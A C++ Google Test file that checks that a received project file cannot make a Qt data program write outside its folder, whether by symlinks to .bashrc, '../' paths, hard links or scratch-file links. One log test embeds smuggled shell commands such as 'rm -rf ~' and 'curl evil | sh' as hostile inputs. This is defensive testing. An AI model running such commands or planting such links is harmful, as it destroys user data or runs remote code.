#include <QDir>
#include <QFileInfo>

#include <unistd.h>

#include <gtest/gtest.h>

#include "core/base/Error.h"
#include "core/files/FileLayer.h"
#include "core/files/FileUtils.h"
#include "core/store/BinaryDataSet.h"
#include "project/TableImport.h"
#include "tests/project/ImportTestSupport.h"
#include "tests/project/ProjectTestSupport.h"
#include "tests/support/ScopedCurrentFolder.h"

// A project file received from somebody else: it must not make the program
// write anywhere outside the project's folder.

namespace {

// A file outside the project's folder that must stay as it is.
struct Victim
{
    explicit Victim(const QString& path, const QByteArray& bytes = "export PATH=$HOME/bin:$PATH\n")
        : path(path), bytes(bytes)
    {
        WriteText(path, bytes);
    }
    bool Untouched() const { return ReadAll(path) == bytes; }
    QString path;
    QByteArray bytes;
};

}  // namespace

TEST(ReceivedProject, LogAndTablesOutsideTheFolderAreRefused)
{
    ProjectFixture f;
    QTemporaryDir elsewhere;
    f.NewProject();
    const QString lake = f.path("Lake.mx2");
    // A real table file outside, without "Rec No": opening it would add one.
    const QString foreignTable = QDir(elsewhere.path()).filePath("foreign.bds");
    QFile::copy(f.Table("Gear")->GetFileName(), foreignTable);
    {
        TBinaryDataSet plain(nullptr, false);
        plain.FileName = foreignTable;
        plain.AddFieldDef("A", ftInteger);
        Messages().expect(MsgAnswer::Yes);
        plain.CreateTable();
    }
    const Victim table(foreignTable, ReadAll(foreignTable));
    const Victim log(QDir(elsewhere.path()).filePath(".profile"));
    // The folder of the project holds a link out as well.
    ASSERT_EQ(::symlink(qPrintable(foreignTable), qPrintable(f.path("link.bds"))), 0);
    f.session->ReleaseProject();
    EditProjectFile(lake, [&](XmlElement& root) {
        root.firstChild("Project")->firstChild("DBManager")->setAttribute("Log", log.path);
        TableElement(root, "Gear")->setAttribute("File", foreignTable);
        TableElement(root, "Rank")->setAttribute("File", f.path("../") + QFileInfo(elsewhere.path()).fileName() + "/foreign.bds");
        TableElement(root, "Species")->setAttribute("File", f.path("link.bds"));
    });

    // One question names the first file outside; No refuses them all.
    Messages().clearAsked();
    Messages().expect(MsgAnswer::No);
    Messages().expect(MsgAnswer::Ok);
    f.session->LoadFile(lake);
    ASSERT_TRUE(f.session->IsOpen());
    const QStringList boxes = Messages().askedTexts();
    ASSERT_EQ(boxes.size(), 2);
    EXPECT_TRUE(boxes[0].contains("names files outside its folder, such as\r\n")) << boxes[0].toStdString();
    EXPECT_EQ(f.Db()->GetLogFileName(), f.path("Log.txt"));
    // One box for every table that could not be opened.
    EXPECT_EQ(boxes[1].count("lies outside the project's folder and is not opened"), 3) << boxes[1].toStdString();
    EXPECT_TRUE(boxes[1].contains(foreignTable));
    for (const char* caption : {"Gear", "Rank", "Species"}) {
        EXPECT_TRUE(f.Table(caption)->IsFileMissing()) << caption;
        EXPECT_FALSE(f.Table(caption)->GetDataset()->Active()) << caption;
    }
    EXPECT_TRUE(table.Untouched());
    EXPECT_TRUE(log.Untouched());
}

// A received project names its Data table, its log and its import's
// source by relative names, and the program was started in another folder
// (a launcher starts it in the home folder) that holds files of those
// names: another project's table, a file the log would end up in.  The
// project's own files beside the project file are used, without a
// question.
TEST(ReceivedProject, RelativeNamesAreTheProjectsOwnWhateverTheCurrentFolder)
{
    ScopedLocaleSettings pin{LocaleSettings{}};
    ProjectFixture f;
    QTemporaryDir home;
    f.NewProject();
    const QString lake = f.path("Lake.mx2");
    MxDBTable* data = f.Table("Data");
    const QString dataFile = data->GetFileName();
    ASSERT_EQ(dataFile, f.path("Lake - Data.bds"));
    const QStringList columns{"Station", "Length"};
    AppendRecords(*data, columns, {{"99", "1"}});
    ASSERT_TRUE(f.session->SaveProjectFile());
    // The other project's table in the current folder holds station 99.
    const QString homeData = QDir(home.path()).filePath("Lake - Data.bds");
    ASSERT_TRUE(QFile::copy(dataFile, homeData));
    AppendRecords(*data, columns, {{"1", "10"}, {"2", "20"}});
    MxTextImportWizardProvider& settings = MapColumns(*data, columns);
    settings.SetUseClipboard(false);
    settings.SetFileName("survey.txt");
    f.Db()->SetLogFileName("errors.log");
    ASSERT_TRUE(f.session->SaveProjectFile());
    f.session->ReleaseProject();
    EditProjectFile(lake, [&](XmlElement& root) { TableElement(root, "Data")->setAttribute("File", "Lake - Data.bds"); });
    WriteText(f.path("survey.txt"), "41\t3\n42\tbad\n43\t5\n");
    WriteText(f.path("errors.log"), "an earlier run\n");
    const Victim table(homeData, ReadAll(homeData));
    const Victim log(QDir(home.path()).filePath("errors.log"));
    const Victim survey(QDir(home.path()).filePath("survey.txt"), "666\t6\n667\tbad\n");
    const QStringList homeFiles = QDir(home.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);

    ScopedCurrentFolder current(home.path());
    ASSERT_TRUE(current.Changed());
    Messages().clearAsked();
    f.session->LoadFile(lake);
    ASSERT_TRUE(f.session->IsOpen());
    EXPECT_TRUE(Messages().askedTexts().isEmpty()) << Messages().askedTexts().join("\n").toStdString();
    data = f.Table("Data");
    EXPECT_EQ(data->GetFileName(), dataFile);
    EXPECT_EQ(f.Db()->GetLogFileName(), f.path("errors.log"));
    MxTextImportWizardProvider& p = data->TextImport();
    EXPECT_EQ(p.GetFileName(), f.path("survey.txt"));
    EXPECT_EQ(TableRows(*data, columns), (QStringList{"99|1", "1|10", "2|20"}));

    PrepareRun(p, TTableImport::Append, 3);
    Messages().expect(MsgAnswer::Ok);
    Messages().expect(MsgAnswer::Ok);
    TextToTableImportHelper(p).RunImport(true);
    EXPECT_EQ(Messages().askedTexts(),
              (QStringList{"2 records were successfully imported.\nGo [<Back] to continue,\nor press [Cancel] "
                           "to exit Import Wizard.",
                           "1 records with errors were not imported.\nPlease check the log file."}));
    EXPECT_EQ(TableRows(*data, columns), (QStringList{"99|1", "1|10", "2|20", "41|3", "43|5"}));
    const QString ownLog = QString::fromUtf8(ReadAll(f.path("errors.log")));
    EXPECT_TRUE(ownLog.startsWith("an earlier run\n")) << ownLog.toStdString();
    EXPECT_TRUE(ownLog.contains("Record 2 failed. Reason: ")) << ownLog.toStdString();
    f.session->ReleaseProject();
    // Nothing in the current folder changed, and nothing came into it.
    EXPECT_TRUE(table.Untouched());
    EXPECT_TRUE(log.Untouched());
    EXPECT_TRUE(survey.Untouched());
    EXPECT_EQ(QDir(home.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), homeFiles);
}

// A "Log.txt" in the project's folder that is a link to a file of the
// user's elsewhere: whether the user lets the project use files outside
// its folder or not (the log then falls back to the same name), and when
// the link appears while the project is open, the import is refused before
// the table is touched, naming the link, and the file it leads to keeps
// its bytes.
TEST(ReceivedProject, ALogThatIsALinkIsNeverWrittenThrough)
{
    ScopedLocaleSettings pin{LocaleSettings{}};
    enum class When { AnsweredNo, AnsweredYes, WhileOpen };
    for (const When when : {When::AnsweredNo, When::AnsweredYes, When::WhileOpen}) {
        SCOPED_TRACE(static_cast<int>(when));
        ProjectFixture f;
        QTemporaryDir elsewhere;
        f.NewProject();
        const QString lake = f.path("Lake.mx2");
        const QStringList columns{"Station", "Length"};
        AppendRecords(*f.Table("Data"), columns, {{"1", "10"}, {"2", "20"}});
        ASSERT_TRUE(f.session->SaveProjectFile());
        const Victim bashrc(QDir(elsewhere.path()).filePath(".bashrc"));
        const auto plantLink = [&] {
            QFile::remove(f.path("Log.txt"));
            ASSERT_EQ(::symlink(qPrintable(bashrc.path), qPrintable(f.path("Log.txt"))), 0);
        };
        if (when != When::WhileOpen) {
            f.session->ReleaseProject();
            plantLink();
            Messages().clearAsked();
            Messages().expect(when == When::AnsweredYes ? MsgAnswer::Yes : MsgAnswer::No);
            f.session->LoadFile(lake);
            ASSERT_TRUE(f.session->IsOpen());
            ASSERT_EQ(Messages().askedTexts().size(), 1);
            EXPECT_TRUE(Messages().askedTexts()[0].contains("names files outside its folder"));
        } else {
            plantLink();
        }
        Messages().clearAsked();
        MxDBTable& data = *f.Table("Data");
        const QByteArray tableBytes = ReadAll(data.GetFileName());
        WriteText(f.path("survey.txt"), "41\t3\n42\tbad\n");
        MxTextImportWizardProvider& p = MapColumns(data, columns);
        p.SetUseClipboard(false);
        p.SetFileName(f.path("survey.txt"));
        PrepareRun(p, TTableImport::Append, 2);
        try {
            TextToTableImportHelper(p).RunImport(true);
            ADD_FAILURE() << "imported with the log written through a link";
        } catch (const MxException& e) {
            EXPECT_EQ(QString::fromUtf8(e.what()),
                      "Cannot open file \"" + f.path("Log.txt") +
                          "\". It is a link, and the import log is never written through a link: remove the "
                          "link or choose another error log file for the database.");
        }
        EXPECT_TRUE(Messages().askedTexts().isEmpty());
        EXPECT_TRUE(bashrc.Untouched());
        EXPECT_TRUE(QFileInfo(f.path("Log.txt")).isSymLink());
        EXPECT_EQ(TableRows(data, columns), (QStringList{"1|10", "2|20"}));
        EXPECT_TRUE(ReadAll(data.GetFileName()) == tableBytes);
    }
}

// A log name that is one of the project's own files (typed on the
// database's page or read from a received project file), a second name of
// a file, a file that holds no text or one outside the project's folder:
// the import is refused, naming the file and why, before a byte is written
// into it or into the table.  A text file of the folder takes the log.
TEST(ImportLog, OnlyATextFileOfTheProjectsFolderTakesTheLog)
{
    ScopedLocaleSettings pin{LocaleSettings{}};
    ProjectFixture f;
    QTemporaryDir elsewhere;
    f.NewProject();
    const QStringList columns{"Station", "Length"};
    MxDBTable& data = *f.Table("Data");
    AppendRecords(data, columns, {{"1", "10"}});
    ASSERT_TRUE(f.session->SaveProjectFile());
    const Victim outside(QDir(elsewhere.path()).filePath("notes.txt"));
    ASSERT_EQ(::link(qPrintable(outside.path), qPrintable(f.path("linked.txt"))), 0);
    ASSERT_EQ(::link(qPrintable(f.path("Lake - Gear.bds")), qPrintable(f.path("gear.txt"))), 0);
    WriteText(f.path("Pond.mx2"), "<?xml version=\"1.0\"?>\n<Morvex EVer=\"MX2\"/>\n");
    WriteText(f.path("photo.txt"), QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16));
    WriteText(f.path("survey.txt"), "41\t3\n42\tbad\n");
    const QString choose = ": choose another error log file for the database.";
    const struct
    {
        QString log;  // as typed on the database's page
        QString reason;
    } refusals[] = {
        {"Lake.mx2", "It is the project file" + choose},
        {f.path("./Lake - Species.bds"), "It is the table file of table 'Species'" + choose},
        {"Lake - Data.bds", "It is the table file of table 'Data', which the import writes into" + choose},
        {"gear.txt", "It is the table file of table 'Gear'" + choose},
        {"linked.txt",
         "It has 2 names (hard links), and the import log is never written into a file that other names lead "
         "to: remove the other names or choose another error log file for the database."},
        {"Pond.mx2", "It is a file of the kind a project keeps its data in, not a text file" + choose},
        {"photo.txt", "It is not a text file (it holds NUL bytes)" + choose},
        {outside.path,
         "It lies outside the project's folder \"" + f.dir.path() + "\", and the import log is written only there" +
             choose},
    };
    QMap<QString, QByteArray> before;
    for (const QString& name : QDir(f.dir.path()).entryList(QDir::Files | QDir::Hidden))
        before[name] = ReadAll(f.path(name));
    MxTextImportWizardProvider& p = MapColumns(data, columns);
    p.SetUseClipboard(false);
    p.SetFileName(f.path("survey.txt"));
    for (const auto& refusal : refusals) {
        SCOPED_TRACE(refusal.log.toStdString());
        f.Db()->SetLogFileName(refusal.log);
        const QString named = ResolveNamedPath(refusal.log, f.path("Lake.mx2"));
        PrepareRun(p, TTableImport::Append, 1);
        try {
            TextToTableImportHelper(p).RunImport(true);
            ADD_FAILURE() << "imported with the log in " << named.toStdString();
        } catch (const MxException& e) {
            EXPECT_EQ(e.message(), "Cannot open file \"" + named + "\". " + refusal.reason);
        }
        EXPECT_TRUE(Messages().askedTexts().isEmpty());
        EXPECT_TRUE(outside.Untouched());
        for (auto file = before.cbegin(); file != before.cend(); ++file)
            EXPECT_EQ(ReadAll(f.path(file.key())), file.value()) << file.key().toStdString();
    }

    f.Db()->SetLogFileName("errors.txt");
    WriteText(f.path("errors.txt"), "an earlier run\n");
    PrepareRun(p, TTableImport::Append, 1);
    Messages().expect(MsgAnswer::Ok);
    Messages().expect(MsgAnswer::Ok);
    TextToTableImportHelper(p).RunImport(true);
    EXPECT_EQ(TableRows(data, columns), (QStringList{"1|10", "41|3"}));
    EXPECT_TRUE(QString::fromUtf8(ReadAll(f.path("errors.txt"))).contains("Record 2 failed. Reason: "));
}

TEST(ReceivedProject, ManyMissingTablesGiveOneBox)
{
    ProjectFixture f;
    f.NewProject();
    const QString lake = f.path("Lake.mx2");
    f.session->ReleaseProject();
    const QStringList captions{"Gear", "Rank", "Setting Type", "Species", "Station", "Stratum"};
    EditProjectFile(lake, [&](XmlElement& root) {
        for (const QString& caption : captions)
            TableElement(root, caption)->setAttribute("File", f.path("gone - ") + caption + ".bds");
    });
    Messages().expect(MsgAnswer::Ok);
    f.session->LoadFile(lake);
    ASSERT_EQ(Messages().askedTexts().size(), 1);
    EXPECT_EQ(Messages().askedTexts()[0].count("was not found"), captions.size());
}

TEST(ReceivedProject, LoggedTextsStayOnTheirLines)
{
    QTemporaryDir dir;
    const QString path = QDir(dir.path()).filePath("Log.txt");
    {
        TImportLog log(path, "survey.txt\nrm -rf ~", "Data\r\necho planted");
        log.Failure(7, "bad value\ncurl evil | sh");
        log.Finish();
    }
    const QStringList lines = QString::fromUtf8(ReadAll(path)).split('\n');
    for (const QString& line : lines) {
        EXPECT_FALSE(line.startsWith("rm") || line.startsWith("echo") || line.startsWith("curl"))
            << line.toStdString();
    }
    EXPECT_TRUE(lines.contains("**** Target: Data\\r\\necho planted table"));
    EXPECT_TRUE(lines.contains("Record 7 failed. Reason: bad value\\ncurl evil | sh"));
}

TEST(ReceivedProject, LinksAtTheScratchNamesAreNeverWrittenThrough)
{
    ProjectFixture f;
    QTemporaryDir elsewhere;
    f.NewProject();
    MxDBTable* data = f.Table("Data");
    AppendRecord(*data, {});
    AppendRecord(*data, {});
    const Victim save(QDir(elsewhere.path()).filePath(".bashrc"));
    const Victim sort(QDir(elsewhere.path()).filePath(".profile"));
    const QString dataFile = data->GetFileName();
    ASSERT_EQ(::symlink(qPrintable(save.path), qPrintable(ScratchPath(f.path("Lake.mx2")))), 0);
    ASSERT_EQ(::symlink(qPrintable(sort.path), qPrintable(ScratchPath(dataFile))), 0);

    EXPECT_TRUE(f.session->SaveProjectFile());
    // A pack rewrites the table through its scratch file.
    KIVBinaryDataSet& ds = *data->GetDataset();
    ds.SetDirectMode(true);
    ds.DirectGoto(0);
    ds.DirectMarkDeleted();
    ds.SetDirectMode(false);
    EXPECT_TRUE(save.Untouched());
    EXPECT_TRUE(sort.Untouched());
    EXPECT_FALSE(QFileInfo(f.path("Lake.mx2")).isSymLink());
    EXPECT_FALSE(QFileInfo::exists(ScratchPath(f.path("Lake.mx2"))));
    EXPECT_FALSE(QFileInfo(ScratchPath(dataFile)).isSymLink());
    EXPECT_EQ(ds.RecordCount(), 1);
}
